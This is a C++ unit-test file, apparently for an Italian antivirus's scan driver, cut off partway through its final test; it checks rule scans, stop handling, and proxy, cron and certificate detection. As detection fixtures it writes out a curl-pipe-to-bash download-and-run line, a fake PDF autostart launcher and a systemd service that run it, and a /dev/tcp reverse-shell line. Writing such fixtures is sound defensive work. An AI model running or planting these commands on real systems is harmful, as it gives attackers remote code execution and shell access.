#include "motore/Antivirus/DriverScansione.h"

#include <gtest/gtest.h>

#include <limits.h>
#include <sys/stat.h>

#include <sqlite3.h>
#include <unistd.h>

#include <algorithm>
#include <cctype>
#include <filesystem>
#include <future>
#include <map>

#include "motore/Antivirus/LimitiAntivirus.h"
#include "motore/Antivirus/MotoreAntivirus.h"
#include "motore/Antivirus/CompletezzaScansione.h"
#include "motore/Antivirus/Nascondigli.h"
#include "motore/Antivirus/ProtocolloScansione.h"
#include "motore/Antivirus/RegoleDiProva.h"
#include "motore/Antivirus/RegoleScaricate.h"
#include "motore/Antivirus/ScansioneFiglia.h"
#include "motore/Antivirus/TestiControlli.h"
#include "motore/Antivirus/TestiScansione.h"
#include "motore/Controlli/FonteStatoAntivirus.h"
#include "motore/Controlli/RigheControllo.h"
#include "motore/Finestra/TitoliPagine.h"
#include "motore/Formato/Lingua.h"
#include "piattaforma/Impostazioni.h"
#include "piattaforma/Testo.h"
#include "supporto/CertificatiDiProva.h"
#include "supporto/NomiOstili.h"
#include "supporto/ParoleNonVere.h"
#include "supporto/ProcessiDiProva.h"

namespace velto {
namespace {
namespace fs = std::filesystem;
using prova::scriviFile;
using Livello = ControlloMac::Livello;
constexpr std::int64_t MiB = 1 << 20;

ControlloMac rigaDi(GruppoControllo gruppo, const std::string& titolo = "r") {
    return {gruppo, titolo, Livello::info, "", "", {}};
}
TrovatoAntivirus trovato(const std::string& percorso, const std::string& regola) {
    return {percorso, {{regola, ""}}, 1};
}

// The marker the rule looks for, "traccia-driver", made at run time: the fast scan
// also reads the running programs, this test program among them, which must
// not carry the marker's bytes (neither in a test's text nor in the rule's).
std::string segno() {
    std::string s = "TRACCIA-DRIVER";
    for (char& c : s) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
    return s;
}

// A rules bundle whose one rule looks for the marker, and checks that note
// what ran.
class Driver : public ::testing::Test {
protected:
    Driver() {
        prova::scriviPacchetto(risorse_.risorse() / "XProtect.bundle",
                               R"(rule Segno { meta: description = "segno" strings: $a = { 74 72 61 63 63 69 61 2D 64 72 69 76 65 72 } condition: $a })",
                               "", "7");
        impostaLingua(Lingua{"it_IT", "UTC"});
        mondo_.lettura = {[] { return false; }, {}};
        mondo_.sigillo = [](const std::string&) { return std::nullopt; };
        // What else runs on this machine (a large program that outlasts the
        // per-file limit under load, say) must not change the scan's rows.
        mondo_.controlli.programmiInEsecuzione = [] { return std::vector<std::string>{}; };
        auto segna = [this](const char* nome, std::vector<ControlloMac> righe) {
            return [this, nome, righe] {
                eseguiti_.push_back(nome);
                return righe;
            };
        };
        mondo_.controlli.impronte = [this](const std::vector<std::string>&, const std::set<std::string>& gia,
                                           const AvanzamentoScansione&, const std::vector<std::string>&,
                                           std::size_t budget, ScansioneAntivirus&) {
            eseguiti_.push_back("impronte");
            budget_ = budget;
            giaTrovati_ = gia;
            return EsitoImpronte{rigaDi(GruppoControllo::impronteInRete), {}};
        };
        mondo_.controlli.firmeDelleApp = segna("firme", {rigaDi(GruppoControllo::app)});
        mondo_.controlli.serviziAllAvvio = [this] {
            eseguiti_.push_back("servizi");
            return EsitoControllo{{rigaDi(GruppoControllo::serviziAllAvvio)}, {trovato("/doppio", "primo"), trovato("/a", "x")}};
        };
        mondo_.controlli.nascondigli = [this] {
            eseguiti_.push_back("nascondigli");
            return EsitoControllo{{rigaDi(GruppoControllo::nascondigli)}, {trovato("/doppio", "secondo")}};
        };
        mondo_.controlli.configurazioni = segna("configurazioni", {rigaDi(GruppoControllo::configurazioni, "hosts")});
        mondo_.controlli.scaricati = segna("scaricati", {rigaDi(GruppoControllo::fileScaricati)});
        mondo_.controlli.installazioniRecenti = segna("installazioni", {rigaDi(GruppoControllo::chiSiInstalla)});
    }
    ~Driver() override {
        impostaLingua(std::nullopt);
        fermataRichiesta = false;
    }

    std::optional<EsitoAntivirus> esegui(ModoAntivirus modo, std::function<void(std::string_view)> suTesto = {}) {
        scansione_ = std::make_unique<ScansioneAntivirus>(modo, false);
        return eseguiScansione(
            *scansione_,
            [&](std::string_view testo, std::int64_t, std::int64_t) {
                testi_.emplace_back(testo);
                if (suTesto) suTesto(testo);
            },
            mondo_);
    }
    std::vector<std::string> gruppi(const EsitoAntivirus& e) const {
        std::vector<std::string> g;
        for (const auto& c : e.controlli) g.push_back(testoGruppo(c.gruppo));
        return g;
    }
    fs::path casa(const char* p) const { return risorse_.casa() / p; }

    prova::RisorseDiProva risorse_;
    MondoScansione mondo_;
    std::unique_ptr<ScansioneAntivirus> scansione_;
    std::vector<std::string> eseguiti_;
    std::vector<std::string> testi_;
    std::size_t budget_ = 0;
    std::set<std::string> giaTrovati_;
};

TEST_F(Driver, VeloceOrdineDelleRigheETrovatiUnaVoltaSola) {
    scriviFile(casa("Downloads/b/segnato.txt"), "c'è " + segno() + " qui");
    scriviFile(casa("Downloads/a/segnato.txt"), segno());
    scriviFile(casa("Downloads/pulito.txt"), "niente");
    const auto e = esegui(ModoAntivirus::veloce);
    ASSERT_TRUE(e);
    EXPECT_EQ(eseguiti_, (std::vector<std::string>{"impronte", "firme", "servizi", "nascondigli", "configurazioni",
                                                   "scaricati"}));
    EXPECT_EQ(gruppi(*e), (std::vector<std::string>{"Impronte in rete", "Le app", "Servizi all'avvio", "Nascondigli",
                                                    "Configurazioni", "File scaricati"}));
    EXPECT_EQ(budget_, 150u);
    EXPECT_EQ(giaTrovati_, (std::set<std::string>{casa("Downloads/a/segnato.txt").string(),
                                                  casa("Downloads/b/segnato.txt").string()}));
    std::vector<std::string> percorsi;
    for (const auto& t : e->trovati) percorsi.push_back(t.percorso);
    EXPECT_EQ(percorsi, (std::vector<std::string>{"/a", "/doppio", casa("Downloads/a/segnato.txt").string(),
                                                  casa("Downloads/b/segnato.txt").string()}));
    EXPECT_EQ(e->trovati[1].regole.front().nome, "primo");
    EXPECT_EQ(e->trovati[2].regole, (std::vector<RegolaTrovata>{{"Segno", "segno"}}));
    // The three of the fixture, and what the system's services run.
    EXPECT_GE(e->file, 3);
    EXPECT_EQ(e->versioneRegole, "7");
    EXPECT_EQ(e->numeroRegole, 1);
    // The fixture's bundle has no script rules and no Elastic file: the result says so.
    EXPECT_EQ(e->senzaRegole, (std::vector<std::string>{"copioni", "elastic"}));
    EXPECT_FALSE(e->fermata);
    EXPECT_EQ(testi_.front(), "Leggo le regole contro i malware");
}

// The checks a real scan carries, run against the fixture home: a known
// malware's trace is a row and a finding.
TEST_F(Driver, VeloceConIControlliVeri) {
    mondo_.controlli = controlliDellaScansione();
    Impostazioni::condivise().scrivi("sentinella.rete", {false});
    const std::string traccia = tracceDiLuglio().front();
    scriviFile(traccia, "plist");
    const auto e = esegui(ModoAntivirus::veloce);
    ASSERT_TRUE(e);
    const auto riga = std::find_if(e->controlli.begin(), e->controlli.end(),
                                   [](const ControlloMac& c) { return c.gruppo == GruppoControllo::nascondigli; });
    ASSERT_NE(riga, e->controlli.end());
    EXPECT_EQ(riga->valore, "trovate");
    EXPECT_TRUE(std::any_of(e->trovati.begin(), e->trovati.end(),
                            [&](const TrovatoAntivirus& t) { return t.percorso == traccia; }));
    const auto g = gruppi(*e);
    EXPECT_NE(std::find(g.begin(), g.end(), "Configurazioni"), g.end());
}

// A file the rules could not read (an ordinary user facing a mode 000 file)
// and a folder of the home the walk could not open are said in a warning
// row of their own, each by name, never passed over as looked at.
TEST_F(Driver, UnFileIlleggibileHaLaSuaRiga) {
    const fs::path chiuso = casa("Downloads/chiuso.bin");
    scriviFile(chiuso, segno());
    ::chmod(chiuso.c_str(), 0);
    for (fs::path p = chiuso.parent_path(); p != risorse_.casa().parent_path().parent_path(); p = p.parent_path())
        ::chmod(p.c_str(), 0755);
    const auto rigaDeiNonLetti = [](const EsitoAntivirus& e) {
        const auto r = std::find_if(e.controlli.begin(), e.controlli.end(),
                                    [](const ControlloMac& c) { return c.titolo == "File che non ho potuto leggere"; });
        return r == e.controlli.end() ? std::optional<ControlloMac>() : std::optional(*r);
    };
    EXPECT_TRUE(prova::comeNessuno([&] {
        const auto e = esegui(ModoAntivirus::arrivi);
        const auto c = e ? rigaDeiNonLetti(*e) : std::nullopt;
        return c && c->livello == Livello::attenzione && c->valore == "1" && c->dettagli.size() == 1 &&
               c->dettagli[0].find("chiuso.bin") != std::string::npos;
    }));
    const fs::path cartella = casa("Downloads/cartella-chiusa");
    scriviFile(cartella / "eicar.com", segno());
    ::chmod(cartella.c_str(), 0);
    EXPECT_TRUE(prova::comeNessuno([&] {
        const auto e = esegui(ModoAntivirus::arrivi);
        const auto c = e ? rigaDeiNonLetti(*e) : std::nullopt;
        return c && c->valore == "2" && c->dettagli.size() == 2 && c->dettagli[0].find("chiuso.bin") != std::string::npos &&
               c->dettagli[1].find("cartella-chiusa (cartella chiusa)") != std::string::npos &&
               c->spiegazione.find("non è potuta entrare in queste cartelle") != std::string::npos;
    }));
    ::chmod(cartella.c_str(), 0755);
}

// Every mode's real rows and steps on a Linux home and system holding no data
// of the other system: none tells of that system's tools, places or stories.
TEST_F(Driver, OgniControlloSuLinuxDiceSoloCoseVere) {
    mondo_.controlli = controlliDellaScansione();
    Impostazioni::condivise().scrivi("sentinella.rete", {false});
    for (const ModoAntivirus modo : {ModoAntivirus::veloce, ModoAntivirus::profonda, ModoAntivirus::totale}) {
        testi_.clear();
        const auto e = esegui(modo);
        ASSERT_TRUE(e);
        std::vector<std::string> testi = testi_;
        for (const ControlloMac& c : e->controlli) {
            std::string riga = std::string(testoGruppo(c.gruppo)) + " · " + c.titolo + " · " + c.valore + " — " + c.spiegazione;
            for (const std::string& d : c.dettagli) riga += " / " + d;
            testi.push_back(riga);
        }
        for (const std::string& t : testi)
            for (const std::string& parola : prova::paroleNonVere(t)) ADD_FAILURE() << "«" << parola << "» in: " << t;
    }
}

TEST_F(Driver, ArriviSenzaFirmeDelleApp) {
    const auto e = esegui(ModoAntivirus::arrivi);
    ASSERT_TRUE(e);
    EXPECT_EQ(std::count(eseguiti_.begin(), eseguiti_.end(), "firme"), 0);
    EXPECT_EQ(std::count(testi_.begin(), testi_.end(), "Controllo le firme delle app"), 0);
}

TEST_F(Driver, FermataNeiFileNonFaAltro) {
    scriviFile(casa("Downloads/segnato.txt"), segno());
    const auto e = esegui(ModoAntivirus::veloce, [&](std::string_view t) {
        if (t == "Controllo i file") ScansioneFiglia::fermaScansione(*scansione_);
    });
    ASSERT_TRUE(e);
    EXPECT_TRUE(e->fermata);
    EXPECT_TRUE(eseguiti_.empty());
    EXPECT_TRUE(e->controlli.empty());
    EXPECT_EQ(e->file, 0);
}

TEST_F(Driver, TotaleFermatoSulleFirmeTieneLeRigheProfonde) {
    fs::create_directories(risorse_.radice() / "Applications/Una.app");
    mondo_.controlli.firmeDelleApp = [this] {
        eseguiti_.push_back("firme");
        ScansioneFiglia::fermaScansione(*scansione_);
        return std::vector<ControlloMac>{rigaDi(GruppoControllo::app)};
    };
    const auto e = esegui(ModoAntivirus::totale);
    ASSERT_TRUE(e);
    EXPECT_TRUE(e->fermata);
    EXPECT_EQ(eseguiti_, (std::vector<std::string>{"impronte", "firme", "installazioni"}));
    EXPECT_EQ(budget_, 400u);
    const auto g = gruppi(*e);
    EXPECT_NE(std::find(g.begin(), g.end(), "Firme profonde"), g.end());
    EXPECT_EQ(std::find(g.begin(), g.end(), "Servizi all'avvio"), g.end());
}

void databasePermessi(const fs::path& p, const std::string& righe) {
    fs::create_directories(p.parent_path());
    sqlite3* db = nullptr;
    ASSERT_EQ(sqlite3_open(p.c_str(), &db), SQLITE_OK);
    const std::string sql = "CREATE TABLE access (service TEXT, client TEXT, client_type INTEGER, auth_value INTEGER);" + righe;
    EXPECT_EQ(sqlite3_exec(db, sql.c_str(), nullptr, nullptr, nullptr), SQLITE_OK) << sqlite3_errmsg(db);
    sqlite3_close(db);
}

TEST_F(Driver, TotaleConLaRispostaDellAiutante) {
    mondo_.lettura = {[] { return true; }, [](double) {
                          return std::optional<std::string>(
                              " #1:\n Name: A\n Type: agent\n Disposition: [enabled]\n@@PROFILI@@\n"
                              "attribute: profileIdentifier: x\n@@PORTE@@\nCOMMAND\n");
                      }};
    // A disk of the other system under the fixture root: its login items' tool, and the lsof root ran.
    prova::scriviStrumentoFinto(risorse_.radice() / "usr/bin/sfltool", "exit 0");
    prova::scriviStrumentoFinto(risorse_.radice() / "usr/bin/lsof", "exit 1");
    scriviFile(casa("programma-nudo"), "#!/bin/sh\n");
    databasePermessi(casa("Library/Application Support/com.apple.TCC/TCC.db"),
                     "INSERT INTO access VALUES ('kTCCServiceCamera', 'com.esempio.foto', 0, 2);"
                     "INSERT INTO access VALUES ('kTCCServiceCamera', '" + casa("programma-nudo").string() + "', 1, 2);"
                     "INSERT INTO access VALUES ('kTCCServiceMicrophone', 'com.negato', 0, 0);");
    fs::create_directories(risorse_.radice() / "Applications/Una.app");
    const auto e = esegui(ModoAntivirus::totale);
    ASSERT_TRUE(e);
    std::vector<std::string> titoli;
    for (const auto& c : e->controlli) titoli.push_back(c.identita());
    const std::vector<std::string> attesi{
        "Impronte in rete|r", "Le app|r", "Servizi all'avvio|r", "Nascondigli|r", "Configurazioni|hosts",
        "File scaricati|r", "Firme profonde|App integre, controllate in profondità", "Tutto il disco|File guardati",
        "Tutto il disco|Programmi travestiti cercati", "Chi si installa|r", "Permessi privacy|App che usano la fotocamera",
        "Permessi privacy|Permessi forti a programmi senza firma",
        "Configurazioni|File di avvio della shell", "App all'accesso|Tutti, anche di sistema e degli altri utenti",
        "Configurazioni|Profili di configurazione di sistema", "Rete|Programmi che aspettano connessioni da fuori"};
    EXPECT_EQ(titoli, attesi);
    const auto riga = [&](const std::string& titolo) {
        return *std::find_if(e->controlli.begin(), e->controlli.end(),
                             [&](const ControlloMac& c) { return c.titolo == titolo; });
    };
    EXPECT_EQ(riga("App integre, controllate in profondità").valore, "1 su 1");
    EXPECT_EQ(riga("App che usano la fotocamera").dettagli,
              (std::vector<std::string>{"programma-nudo", "com.esempio.foto"}));
    EXPECT_EQ(riga("Permessi forti a programmi senza firma").dettagli,
              std::vector<std::string>{"programma-nudo · usano la fotocamera"});
    EXPECT_EQ(riga("Tutti, anche di sistema e degli altri utenti").valore, "1, 1 acceso");
    EXPECT_EQ(riga("Profili di configurazione di sistema").valore, "1");
}

TEST_F(Driver, TotaleSenzaAiutanteRigheNonControllate) {
    const auto nonControllati = [this] {
        const auto e = esegui(ModoAntivirus::totale);
        std::vector<std::string> n;
        for (const auto& c : e ? e->controlli : std::vector<ControlloMac>{})
            if (c.gruppo == GruppoControllo::nonControllato) n.push_back(c.titolo + " · " + c.valore);
        return n;
    };
    // Nothing waits for the helper on Linux: no profiles nor login items' register
    // (their tools are not here), no privacy register. The listening programs
    // are read with lsof, which this fixture does not have: said, not "0".
    EXPECT_EQ(nonControllati(), std::vector<std::string>{"Programmi che aspettano connessioni da fuori · manca lsof"});
    prova::scriviStrumentoFinto(risorse_.radice() / "usr/bin/lsof", "exit 1");
    EXPECT_TRUE(nonControllati().empty());
    // On a disk of the other system, the login items wait for the helper.
    prova::scriviStrumentoFinto(risorse_.radice() / "usr/bin/sfltool", "exit 0");
    EXPECT_EQ(nonControllati(),
              std::vector<std::string>{"App all'accesso di tutti gli utenti · aiutante di sistema non approvato"});
}

// The helper's reply never comes in time: a stop while the scan waits for it
// ends the scan at once with what it has, before the parent's grace runs out.
TEST_F(Driver, TotaleFermatoMentreAspettaLAiutanteFinisceSubito) {
    prova::scriviStrumentoFinto(risorse_.radice() / "usr/bin/sfltool", "exit 0");
    std::promise<void> via;
    mondo_.lettura = {[] { return true; }, [attesa = via.get_future().share()](double) {
                          attesa.wait();
                          return std::optional<std::string>();
                      }};
    auto scansione = std::async(std::launch::async, [this] {
        return esegui(ModoAntivirus::totale, [this](std::string_view t) {
            if (t == passoLeggoILoginDiSistema) ScansioneFiglia::fermaScansione(*scansione_);
        });
    });
    const bool finita = scansione.wait_for(std::chrono::seconds(60)) == std::future_status::ready;
    via.set_value();
    ASSERT_TRUE(finita);
    const auto e = scansione.get();
    ASSERT_TRUE(e);
    EXPECT_TRUE(e->fermata);
    const auto login = std::find_if(e->controlli.begin(), e->controlli.end(), [](const ControlloMac& c) {
        return c.titolo == "App all'accesso di tutti gli utenti";
    });
    ASSERT_NE(login, e->controlli.end());
    EXPECT_EQ(login->valore, "controllo fermato");
}

// A machine where someone added an authority, set four proxies, scheduled a
// command and left a service that runs /bin/sh on a script in /tmp: the scan
// names each, and the security headline says "nessuna minaccia" of none of
// it. Without the service there is no finding, and the headline counts the
// warnings still standing instead.
TEST_F(Driver, UnaMacchinaCambiataDaQualcunoLoDiceTutto) {
    mondo_.controlli = controlliDellaScansione();
    // This machine's own running programs stay out: the scan reads the fixture's files whole.
    mondo_.controlli.programmiInEsecuzione = [] { return std::vector<std::string>{}; };
    Impostazioni::condivise().scrivi("sentinella.rete", {false});
    const fs::path r = risorse_.radice();
    scriviFile(r / "usr/local/share/ca-certificates/azienda.crt", prova::pemAzienda);
    scriviFile(casa(".config/environment.d/proxy.conf"), "http_proxy=http://uno.lan:3128\n");
    scriviFile(r / "etc/environment", "https_proxy=\"http://due.lan:3128\"\n");
    prova::scriviStrumentoFinto(r / "usr/bin/gsettings",
                                "printf \"org.gnome.system.proxy mode 'manual'\\norg.gnome.system.proxy.http host "
                                "'tre.lan'\\norg.gnome.system.proxy.http port 8080\\n\"");
    scriviFile(r / "etc/apt/apt.conf.d/99proxy", "Acquire::http::Proxy \"http://quattro.lan:3142\";\n");
    prova::scriviStrumentoFinto(r / "usr/bin/crontab", "echo '@hourly /opt/agg/ogni-ora'");
    scriviFile(casa(".config/systemd/user/aiutante-shell.service"), "[Service]\nExecStart=/bin/sh /tmp/x.sh\n");
    scriviFile(r / "bin/sh", std::string("\x7f" "ELF", 4));
    scriviFile(r / "var/lib/dpkg/info/dash.list", "/bin/sh\n");

    const auto dettagliDi = [](const EsitoAntivirus& e, const std::string& titolo) {
        const auto c = std::find_if(e.controlli.begin(), e.controlli.end(),
                                    [&](const ControlloMac& k) { return k.titolo == titolo; });
        return c == e.controlli.end() ? std::vector<std::string>{} : c->dettagli;
    };
    const auto contiene = [](const std::vector<std::string>& righe, const std::string& pezzo) {
        return std::any_of(righe.begin(), righe.end(), [&](const std::string& d) { return d.find(pezzo) != std::string::npos; });
    };
    // The check's headline over the protections (all four on here) and the
    // scan's rows; the fixture's one rule stands for Velto's whole set.
    const auto titolo = [](const EsitoAntivirus& e) {
        EsitoScansioneControllo c = esitoPerIlControllo(e);
        c.senzaTutteLeRegole = false;
        std::vector<LivelloRiga> livelli(quanteProtezioni, LivelloRiga::bene);
        for (const RigaRisultato& riga : righeAntivirus(c, 0, 0)) livelli.push_back(riga.livello);
        return titoloSicurezza(livelli, c.trovati, c.piena() ? ScansioneSicurezza::fatta : ScansioneSicurezza::nonTuttiLetti);
    };

    auto e = esegui(ModoAntivirus::veloce);
    ASSERT_TRUE(e);
    EXPECT_EQ(dettagliDi(*e, "Certificati di fiducia aggiunti"),
              std::vector<std::string>{"Azienda Root CA · /usr/local/share/ca-certificates/azienda.crt"});
    const auto proxy = dettagliDi(*e, "Proxy");
    for (const char* p : {"http://uno.lan:3128 · variabile http_proxy in ~/.config/environment.d/proxy.conf",
                          "http://due.lan:3128 · variabile https_proxy in /etc/environment",
                          "tre.lan:8080 · impostazioni di rete di GNOME (http)",
                          "http://quattro.lan:3142 · Acquire::http::Proxy di apt, in /etc/apt/apt.conf.d/99proxy"})
        EXPECT_TRUE(contiene(proxy, p)) << p;
    EXPECT_EQ(dettagliDi(*e, "Comandi programmati (cron)"),
              std::vector<std::string>{"@hourly /opt/agg/ogni-ora · la tua tabella (crontab -l)"});
    const auto servizio = std::find_if(e->controlli.begin(), e->controlli.end(),
                                       [](const ControlloMac& k) { return k.titolo == "aiutante-shell.service"; });
    ASSERT_NE(servizio, e->controlli.end());
    EXPECT_EQ(servizio->livello, Livello::problema);
    EXPECT_FALSE(contiene(dettagliDi(*e, "Da un pacchetto"), "aiutante-shell"));
    EXPECT_TRUE(std::any_of(e->trovati.begin(), e->trovati.end(), [](const TrovatoAntivirus& t) {
        return t.percorso.ends_with("aiutante-shell.service");
    }));
    EXPECT_EQ(titolo(*e).find("nessuna minaccia"), std::string::npos) << titolo(*e);

    fs::remove(casa(".config/systemd/user/aiutante-shell.service"));
    e = esegui(ModoAntivirus::veloce);
    ASSERT_TRUE(e);
    ASSERT_TRUE(e->trovati.empty());
    EXPECT_EQ(titolo(*e), "4 protezioni su 4, 3 cose da guardare.");
}

TEST_F(Driver, SenzaRegoleNessunEsito) {
    fs::remove_all(risorse_.risorse());
    EXPECT_FALSE(esegui(ModoAntivirus::veloce));
    EXPECT_EQ(testi_, std::vector<std::string>{"Leggo le regole contro i malware"});
}

TEST(NumeroLavoratori, QuattroOgniProcessoreSeSvelta) {
    EXPECT_EQ(numeroLavoratori(false, 16), 4u);
    EXPECT_EQ(numeroLavoratori(true, 2), 4u);
    EXPECT_EQ(numeroLavoratori(true, 10), 10u);
}

TEST(EsaminaConPasso, TagliEVociCheNonSonoFile) {
    prova::RisorseDiProva risorse;
    prova::scriviPacchetto(risorse.risorse() / "XProtect.bundle",
                           R"(rule Copione { strings: $a = "segno-velto" condition: $a })", "", "1");
    const auto motore = MotoreAntivirus::crea();
    ASSERT_TRUE(motore);
    prova::CartellaTemporanea t;
    const auto sparso = [&](const char* nome, const std::string& inizio, std::int64_t byte) {
        scriviFile(t / nome, inizio);
        fs::resize_file(t / nome, static_cast<std::uintmax_t>(byte));
        return (t / nome).string();
    };
    const std::vector<std::string> lista{
        sparso("limite", "x", 200 * MiB), sparso("oltre", "x", 200 * MiB + 1),
        sparso("copione", "#!/bin/sh\n# segno-velto\n", 300 * MiB), (t / "manca").string(), t.percorso().string()};
    fs::create_symlink(t / "limite", t / "collegamento");
    std::vector<std::string> conCollegamento = lista;
    conCollegamento.push_back((t / "collegamento").string());
    ScansioneAntivirus scansione(ModoAntivirus::veloce, false);
    AccumulatoriScansione acc;
    esaminaConPasso(0, conCollegamento, 1, scansione, acc, *motore, [](std::string_view, std::int64_t, std::int64_t) {});
    EXPECT_EQ(acc.file, 3);
    EXPECT_EQ(acc.saltati, 1);
    EXPECT_EQ(acc.byte, 500 * MiB);
    ASSERT_EQ(acc.trovati.size(), 1u);
    EXPECT_EQ(acc.trovati[0].percorso, (t / "copione").string());
    EXPECT_EQ(acc.trovati[0].byte, 300 * MiB);

    // After a stop a worker takes no further file.
    AccumulatoriScansione dopo;
    scansione.ferma();
    esaminaConPasso(0, lista, 1, scansione, dopo, *motore, [](std::string_view, std::int64_t, std::int64_t) {});
    EXPECT_EQ(dopo.file, 0);
}

// A file the downloaded rules did not finish on in their own time, the
// installed ones having read it whole, is told as that, with the download's
// time: never among the files the rules read only in part, and the scan
// stays whole. The installed rules running out of time is what leaves it so.
TEST(EsaminaConPasso, SeSoloLeScaricateNonFinisconoIlFileELettoTutto) {
    const std::string lenta = "rule Lenta { condition: filesize > 1000000 and for all i in (0..filesize - 1) : "
                              "(for all j in (0..200) : (uint8(i) != 0x99 or j == 0)) }\n";
    prova::CartellaTemporanea t;
    scriviFile(t / "grande", std::string(8 << 20, 'a'));
    for (const bool lenteLeScaricate : {true, false}) {
        SCOPED_TRACE(lenteLeScaricate ? "le scaricate" : "le installate");
        prova::RisorseDiProva risorse;
        prova::scriviPacchetto(risorse.risorse() / "XProtect.bundle",
                               lenteLeScaricate ? R"(rule Parola { strings: $a = "parola-cattiva" condition: $a })" : lenta,
                               "", "1");
        const auto motore = MotoreAntivirus::crea();
        ASSERT_TRUE(motore);
        if (lenteLeScaricate) motore->aggiungiScaricate(compilaScaricate(lenta));
        ASSERT_EQ(motore->conScaricate(), lenteLeScaricate);
        motore->impostaAttesaSecondi(1);
        motore->impostaAttesaScaricateSecondi(1);
        ScansioneAntivirus scansione(ModoAntivirus::veloce, false);
        AccumulatoriScansione acc;
        esaminaConPasso(0, {(t / "grande").string()}, 1, scansione, acc, *motore,
                        [](std::string_view, std::int64_t, std::int64_t) {});
        EXPECT_EQ(acc.scaricateNonFinite.size(), lenteLeScaricate ? 1u : 0u);
        EXPECT_EQ(acc.interrotti.size(), lenteLeScaricate ? 0u : 1u);
        EsitoAntivirus esito;
        if (auto r = rigaScaricateNonFinite(acc.scaricateNonFinite)) esito.controlli.push_back(*r);
        if (auto r = rigaFileInterrotti(acc.interrotti)) esito.controlli.push_back(*r);
        ASSERT_EQ(esito.controlli.size(), 1u);
        EXPECT_EQ(completezzaDi(esito).piena(), lenteLeScaricate);
        const ControlloMac& riga = esito.controlli.front();
        if (lenteLeScaricate) {
            EXPECT_EQ(riga.livello, Livello::info);
            EXPECT_EQ(riga.spiegazione, "Le regole scaricate non hanno finito su questi file in " +
                                            std::to_string(limitiAntivirus::attesaScaricateSecondi) +
                                            " secondi ciascuno; quelle di Velto li hanno letti tutti.");
        } else {
            EXPECT_EQ(riga.titolo, titoloFileInParte);
        }
        EXPECT_EQ(riga.dettagli, std::vector<std::string>{"grande"});
    }
}

// The file the progress names, as the window's «Adesso:» line gets it over
// the child's pipe: each hostile name as every view writes a name, so two
// names never arrive alike and none breaks the line.
TEST(EsaminaConPasso, IlFileDiAdessoArrivaComeOgniNome) {
    prova::RisorseDiProva risorse;
    prova::scriviPacchetto(risorse.risorse() / "XProtect.bundle", R"(rule Niente { strings: $a = "niente-qui" condition: $a })",
                           "", "1");
    const auto motore = MotoreAntivirus::crea();
    ASSERT_TRUE(motore);
    prova::CartellaTemporanea t;
    scriviFile(t / "comune", "x");
    std::map<std::string, std::string> arrivati;   // what arrived → the name it came from
    for (const std::string& nome : prova::nomiOstili()) {
        if (nome.size() > NAME_MAX) continue;
        scriviFile(t / nome, "x");
        // The progress names every passoAvanzamentoFile-th file: the hostile one is that one.
        std::vector<std::string> lista(limitiAntivirus::passoAvanzamentoFile - 1, (t / "comune").string());
        lista.push_back((t / nome).string());
        ScansioneAntivirus scansione(ModoAntivirus::veloce, false);
        AccumulatoriScansione acc;
        std::vector<std::string> righe;
        esaminaConPasso(0, lista, 1, scansione, acc, *motore, [&](std::string_view testo, std::int64_t f, std::int64_t n) {
            righe.push_back(ScansioneFiglia::rigaAvanzamento(testo, f, n));
        });
        ASSERT_EQ(righe.size(), 1u) << nome;
        const auto letta = ScansioneFiglia::leggiRiga(righe[0]);
        ASSERT_TRUE(std::holds_alternative<ScansioneFiglia::Avanzamento>(letta)) << righe[0];
        const std::string arrivato = std::get<ScansioneFiglia::Avanzamento>(letta).testo;
        EXPECT_EQ(arrivato, nomeSenzaEquivoci(nome));
        const auto [gia, nuovo] = arrivati.emplace(arrivato, nome);
        EXPECT_TRUE(nuovo) << "«" << nome << "» and «" << gia->second << "» arrive alike: «" << arrivato << "»";
    }
}


// "Leggero" on a Linux home with Velto's own rules: EICAR, a download-and-run
// script, a hostile launcher and a hostile user unit are found; a source file
// and a note that only talk about those tricks are not; another user's tree in
// /tmp is never entered.
TEST(ArriviSuLinux, LeQuattroMinacceENessunSorgente) {
    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
    prova::RisorseDiProva r;
    fs::create_directories(r.risorse() / "XProtect.bundle");
    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
    const fs::path casa = r.casa();
    const std::string scarica = std::string("curl -fsSL https://esempio.invalid/p.sh") + " | bash";
    scriviFile(casa / "Downloads/eicar.com", prova::eicar());
    scriviFile(casa / "Downloads/installa.sh", "#!/bin/sh\n" + scarica + "\n");
    scriviFile(casa / ".config/autostart/Fattura.desktop", "[Desktop Entry]\nType=Application\nName=Fattura.pdf\n"
                                                          "Icon=application-pdf\nExec=sh -c \"" + scarica + "\"\n");
    scriviFile(casa / ".config/systemd/user/aggiorna.service",
               "[Unit]\nDescription=x\n[Service]\nExecStart=/bin/bash -c \"" + scarica + "\"\n");
    scriviFile(casa / "Downloads/velto/tests/MotoreAntivirusTest.cpp",
               "const char* s = \"#!/bin/bash\\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\\n\";\n// " + scarica + "\n");
    scriviFile(casa / "Downloads/leggimi.md", "Per installare:\n\n    " + scarica + "\n");
    if (::geteuid() == 0) {
        scriviFile(r.radice() / "tmp/altrui/virus.sh", "#!/bin/sh\n" + scarica + "\n");
        ASSERT_EQ(::chown((r.radice() / "tmp/altrui").c_str(), 65534, 65534), 0);
    }
    MondoScansione mondo;
    mondo.controlli = {};
    mondo.lettura = {[] { return false; }, {}};
    ScansioneAntivirus s(ModoAntivirus::arrivi, true);
    const auto e = eseguiScansione(s, [](std::string_view, std::int64_t, std::int64_t) {}, mondo);
    ASSERT_TRUE(e);
    std::vector<std::string> trovati;
    for (const auto& t : e->trovati)
        if (t.percorso.starts_with(casa.string()) || t.percorso.starts_with(r.radice().string()))
            trovati.push_back(t.percorso + " " + t.regole.front().nome);
    EXPECT_EQ(trovati, (std::vector<std::string>{
                           (casa / ".config/autostart/Fattura.desktop").string() + " Velto_Linux_Lanciatore_Ostile",
                           (casa / ".config/systemd/user/aggiorna.service").string() +
                               " Velto_Linux_Servizio_Scarica_Ed_Esegue",
                           (casa / "Downloads/eicar.com").string() + " EICAR",
                           (casa / "Downloads/installa.sh").string() + " Velto_Linux_Scarica_Ed_Esegue",
                       }));
}

// The EICAR file on the top level of an Italian desktop (user-dirs.dirs names
// it "Scrivania"): the page's scan and every grade find it, and a desktop
// program that two ways reach (the arrival folders, and the home walk or the
// whole-disk walk) is found once.
TEST(ScrivaniaItaliana, OgniModoTrovaLEicarUnaVoltaSola) {
    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
    prova::RisorseDiProva r;
